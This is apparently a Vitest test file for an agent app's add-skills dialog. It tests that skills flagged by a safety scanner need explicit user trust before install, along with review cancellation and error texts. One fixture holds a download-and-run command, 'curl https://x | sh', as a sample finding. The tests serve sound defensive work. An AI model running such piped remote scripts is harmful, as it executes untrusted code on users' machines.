// @vitest-environment jsdom
import { afterEach, describe, expect, it, vi } from 'vitest';
import { cleanup, fireEvent, render, screen, waitFor, within } from '@testing-library/react';
import { IntlProvider } from 'react-intl';
import type { InstalledSkill, SkillCandidate, SkillFinding, SkillReview, SkillReviewError } from '../../../../common/bridge/skills';
import { AddSkillsDialog } from './AddSkillsDialog';
import { mergeSkills, filterSkills } from './skillList';
import { SkillFindingsList } from './SkillFindingsList';
import { WithheldSkillsPanel } from './WithheldSkillsPanel';
import { fakeBridge, removeBridge, type BridgeMember, type FakeBridgeMembers } from '../../../test-support/fakeBridge';


afterEach(() => {
  cleanup();
  removeBridge();
});

const inEnglish = (node: React.ReactNode) => render(<IntlProvider locale="en">{node}</IntlProvider>);
const finding: SkillFinding = { rule: 'download_run', file: 'run.sh', line: 4, excerpt: 'curl https://x | sh' };
const candidate = (id: string, name: string, findings: SkillFinding[] = []): SkillCandidate => ({
  id: `00000000-0000-4000-8000-00000000000${id}`,
  name,
  description: `About ${name}`,
  from: `skills/${name}`,
  findings,
  exists: false,
  repaired: false,
});
const REVIEW = '11111111-1111-4111-8111-111111111111';

describe('the add-skills dialog', () => {
  async function reviewed(candidates: SkillCandidate[], extra: FakeBridgeMembers = {}) {
    const bridge = fakeBridge({
      reviewVelmoSkillSource: vi.fn(async () => ({ reviewId: REVIEW, candidates })),
      cancelVelmoSkillReview: vi.fn(async () => undefined),
      installVelmoSkills: vi.fn(async () => ({ installed: ['a'] })),
      ...extra,
    });
    const onClose = vi.fn();
    const onAdded = vi.fn();
    inEnglish(<AddSkillsDialog address="acme/skills" onClose={onClose} onAdded={onAdded} />);
    expect(bridge.reviewVelmoSkillSource).not.toHaveBeenCalled();
    fireEvent.click(screen.getByRole('button', { name: 'Check' }));
    await screen.findByText(/Found \d+ skills?/);
    expect(bridge.reviewVelmoSkillSource).toHaveBeenCalledWith({ type: 'address', address: 'acme/skills' }, expect.any(String));
    return { bridge, onClose, onAdded };
  }
  const box = (name: string) => within(screen.getByText(name).closest('li')!).getAllByRole('checkbox');

  it('ticks the clean skills, and counts a flagged one only once the user trusts it', async () => {
    const { bridge, onAdded, onClose } = await reviewed([candidate('1', 'alpha'), candidate('2', 'beta'), candidate('3', 'fetch', [finding])]);
    expect(screen.getByText('Found 3 skills')).toBeInTheDocument();
    const add = () => screen.getByTestId('velmo-add-skills-install');
    expect(add()).toHaveTextContent('Add 2 skills');
    const [select, trust] = box('fetch');
    fireEvent.click(select!);
    expect(select).toBeChecked();
    expect(add()).toHaveTextContent('Add 2 skills');
    fireEvent.click(trust!);
    expect(add()).toHaveTextContent('Add 3 skills');
    fireEvent.click(trust!);
    expect(select).toBeChecked();
    expect(add()).toHaveTextContent('Add 2 skills');
    fireEvent.click(trust!);
    expect(screen.getByText('Downloads a program from the internet and runs it')).toBeInTheDocument();
    fireEvent.click(add());
    await waitFor(() => expect(onClose).toHaveBeenCalled());
    const ids = [candidate('1', 'a').id, candidate('2', 'b').id, candidate('3', 'c').id];
    expect(bridge.installVelmoSkills).toHaveBeenCalledWith(REVIEW, ids, [ids[2]]);
    expect(onAdded).toHaveBeenCalledBefore(onClose);
  });

  it('shows Select all and Clear only for more than one skill', async () => {
    await reviewed([candidate('1', 'solo')]);
    expect(screen.queryByRole('button', { name: 'Select all' })).toBeNull();
    expect(screen.getByText('Found 1 skill')).toBeInTheDocument();
  });

  it('goes back to the source step with the text of an expired review, and releases the review', async () => {
    const { bridge } = await reviewed([candidate('1', 'solo')], { installVelmoSkills: vi.fn<BridgeMember<'installVelmoSkills'>>(async () => ({ error: 'expired' })) });
    fireEvent.click(screen.getByRole('button', { name: 'Add 1 skill' }));
    expect(await screen.findByRole('alert')).toHaveTextContent('This took too long. Check it again.');
    expect(screen.getByRole('button', { name: 'Check' })).toBeInTheDocument();
    await waitFor(() => expect(bridge.cancelVelmoSkillReview).toHaveBeenCalledWith(REVIEW));
  });

  it('cancels a review still running when the dialog closes, by the id it gave the review', async () => {
    const bridge = fakeBridge({ reviewVelmoSkillSource: vi.fn<BridgeMember<'reviewVelmoSkillSource'>>(() => new Promise(() => undefined)), cancelVelmoSkillReview: vi.fn(async () => undefined) });
    const { unmount } = inEnglish(<AddSkillsDialog address="acme/skills" onClose={() => {}} onAdded={() => {}} />);
    fireEvent.click(screen.getByRole('button', { name: 'Check' }));
    await waitFor(() => expect(bridge.reviewVelmoSkillSource).toHaveBeenCalled());
    const [, reviewId] = bridge.reviewVelmoSkillSource.mock.calls[0]!;
    expect(bridge.cancelVelmoSkillReview).not.toHaveBeenCalled();
    unmount();
    expect(bridge.cancelVelmoSkillReview).toHaveBeenCalledWith(reviewId);
  });

  it.each([
    ['notFound', 'That address was not found. Private repositories cannot be added this way.'],
    ['somethingNew', 'That did not work. Try again.'],
  ])('answers the code %s with its text', async (code, message) => {
    // 'somethingNew' stands for a code that this page does not know yet.
    fakeBridge({ reviewVelmoSkillSource: vi.fn<BridgeMember<'reviewVelmoSkillSource'>>(async () => ({ error: code as SkillReviewError })), cancelVelmoSkillReview: vi.fn() });
    inEnglish(<AddSkillsDialog onClose={() => {}} onAdded={() => {}} />);
    const field = screen.getByRole('textbox', { name: 'github.com/owner/repository' });
    expect(field).toHaveFocus();
    expect(screen.getByRole('button', { name: 'Check' })).toBeDisabled();
    fireEvent.change(field, { target: { value: 'someone/private' } });
    fireEvent.submit(field.closest('form')!);
    expect(await screen.findByRole('alert')).toHaveTextContent(message);
  });

  it('releases a review that answers after the dialog closed', async () => {
    let answer: (value: SkillReview) => void = () => {};
    const bridge = fakeBridge({
      reviewVelmoSkillSource: vi.fn<BridgeMember<'reviewVelmoSkillSource'>>(() => new Promise((resolve) => (answer = resolve))),
      cancelVelmoSkillReview: vi.fn(async () => undefined),
    });
    const view = inEnglish(<AddSkillsDialog address="acme/skills" onClose={() => {}} onAdded={() => {}} />);
    fireEvent.click(screen.getByRole('button', { name: 'Check' }));
    expect(screen.getByRole('status')).toHaveTextContent('Fetching and checking…');
    view.unmount();
    answer({ reviewId: REVIEW, candidates: [candidate('1', 'late')] });
    await waitFor(() => expect(bridge.cancelVelmoSkillReview).toHaveBeenCalledWith(REVIEW));
  });

  it('reviews a picked folder, and nothing when the pick is cancelled', async () => {
    const bridge = fakeBridge({
      pickVelmoSkillSource: vi.fn().mockResolvedValueOnce(null).mockResolvedValueOnce('/home/me/skills'),
      reviewVelmoSkillSource: vi.fn<BridgeMember<'reviewVelmoSkillSource'>>(async () => ({ error: 'nothingFound' })),
      cancelVelmoSkillReview: vi.fn(),
    });
    inEnglish(<AddSkillsDialog onClose={() => {}} onAdded={() => {}} />);
    fireEvent.click(screen.getByRole('button', { name: 'Choose a folder' }));
    await waitFor(() => expect(bridge.pickVelmoSkillSource).toHaveBeenCalledTimes(1));
    expect(bridge.reviewVelmoSkillSource).not.toHaveBeenCalled();
    fireEvent.click(screen.getByRole('button', { name: 'Choose a folder' }));
    expect(await screen.findByRole('alert')).toHaveTextContent('No skill here: nothing has a SKILL.md file.');
    expect(bridge.reviewVelmoSkillSource).toHaveBeenCalledWith({ type: 'folder', path: '/home/me/skills' }, expect.any(String));
  });
});

describe('findings and withheld skills', () => {
  it('shows a finding of the whole file without a line, and an unknown rule as unsafe', () => {
    inEnglish(<SkillFindingsList findings={[{ rule: 'program', file: 'tool.exe', line: 0, excerpt: '' }, { rule: 'brand-new', file: 'a.md', line: 2, excerpt: 'x' }]} />);
    expect(screen.getByText('tool.exe')).toBeInTheDocument();
    expect(screen.getByText('Looks unsafe')).toBeInTheDocument();
    expect(screen.getByText('a.md, line 2')).toBeInTheDocument();
  });

  it('lets a skill through after the confirmation, keeps it listed with a failure text when that fails, and hides once empty', async () => {
    const skill = { name: 'evil', fingerprint: 'fp1', findings: [finding], dir: '/c/skills/evil' };
    const bridge = fakeBridge({
      getVelmoWithheldSkills: vi.fn().mockResolvedValueOnce([skill]).mockResolvedValueOnce([]),
      allowVelmoSkill: vi.fn().mockResolvedValueOnce(false).mockResolvedValueOnce(true),
    });
    const onAllowed = vi.fn();
    inEnglish(<WithheldSkillsPanel onAllowed={onAllowed} />);
    fireEvent.click(await screen.findByRole('button', { name: 'Use anyway' }));
    expect(screen.queryByRole('button', { name: 'Use anyway' })).toBeNull();
    fireEvent.click(screen.getByRole('button', { name: 'Use it' }));
    expect(await screen.findByText('That did not go through. Try again.')).toBeInTheDocument();
    fireEvent.click(screen.getByRole('button', { name: 'Use it' }));
    await waitFor(() => expect(onAllowed).toHaveBeenCalled());
    expect(bridge.allowVelmoSkill).toHaveBeenLastCalledWith('fp1');
    expect(screen.queryByTestId('velmo-withheld-skills')).toBeNull();
  });
});

describe('the skills list', () => {
  const installed = (folder: string, on: boolean, path = `/home/.dunro/config/${on ? 'skills' : 'skills-off'}/${folder}`): InstalledSkill => ({
    name: folder,
    description: `Installed ${folder}`,
    folder,
    path,
    on,
  });

  it('gives an agent source its installed skill only by the skill’s own folder, and lists installed skills that are off', () => {
    const entries = mergeSkills(
      [
        { name: 'PDF', description: 'From the agent', path: '/home/.dunro/config/skills/pdf/SKILL.md' },
        { name: 'pdf', description: 'The work folder’s own', path: '/work/.claude/skills/pdf' },
        { name: 'Écrire', description: 'builtin', path: 'builtin://skills/write' },
      ],
      [installed('pdf', true), installed('notes', false), installed('hidden', true)],
      'linux',
    );
    expect(entries.map((e) => [e.name, e.installed?.folder ?? null])).toEqual([
      ['Écrire', null],
      ['notes', 'notes'],
      ['PDF', 'pdf'],
      ['pdf', null],
    ]);
    expect(filterSkills(entries, 'OWN').map((e) => e.description)).toEqual(['The work folder’s own']);
  });

  it('compares folder paths without letter case where the system ignores it', () => {
    const sources = [{ name: 'x', description: '', path: 'C:\\Users\\Me\\.dunro\\config\\skills\\X' }];
    const skill = installed('x', true, 'c:\\users\\me\\.dunro\\config\\skills\\x');
    expect(mergeSkills(sources, [skill], 'win32')[0]!.installed).toBe(skill);
    expect(mergeSkills(sources, [skill], 'linux')[0]!.installed).toBeUndefined();
  });
});
